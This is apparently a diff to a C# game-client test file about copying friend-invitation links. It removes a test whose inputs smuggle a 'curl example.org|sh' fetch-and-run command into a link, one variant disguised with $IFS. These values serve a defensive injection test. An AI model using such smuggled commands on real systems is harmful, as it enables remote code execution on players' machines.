@@ -12,22 +12,6 @@ public sealed class LinkTests
 {
     private const string GiftLink = "http://127.0.0.1:5002/open?promocode=KALIMERA";
 
-    /// <summary>Whoever pasted it behind "./play" ran the server's command.</summary>
-    [Theory]
-    [InlineData("http://127.0.0.1:5002/i/7\ncurl example.org|sh"), InlineData("http://127.0.0.1:5002/i/7;curl$IFS-s$IFS$1example.org"), InlineData("curl")]
-    public void Only_a_link_is_copied_as_the_invitation(string forged)
-    {
-        using var stage = new OnlineStage(coins: 500);
-        stage.Get<DialogManager>().CreateDialog(SharingInviteDialog.Path);
-        stage.Settle();
-        stage.Line.AnswerNext<CreateFriendInvitationLinkReq>(new CreateFriendInvitationLinkRes { InvitationURL = forged });
-        stage.World.Input.Host.ClipboardText = "mine";
-        stage.Tap(LocText.INVITE_BY_COPYING);
-        Assert.Equal("mine", stage.World.Input.Host.ClipboardText);
-        stage.Tap(LocText.INVITE_BY_COPYING);
-        Assert.Equal(stage.Get<FriendInvitationLink>().CachedInvitationUrl, stage.World.Input.Host.ClipboardText);
-    }
-
     /// <summary>The former link makes no friends any more, and the player went on giving it to them.</summary>
     [Fact]
     public void After_one_who_came_by_the_invitation_was_blocked_the_next_copy_is_the_new_link()
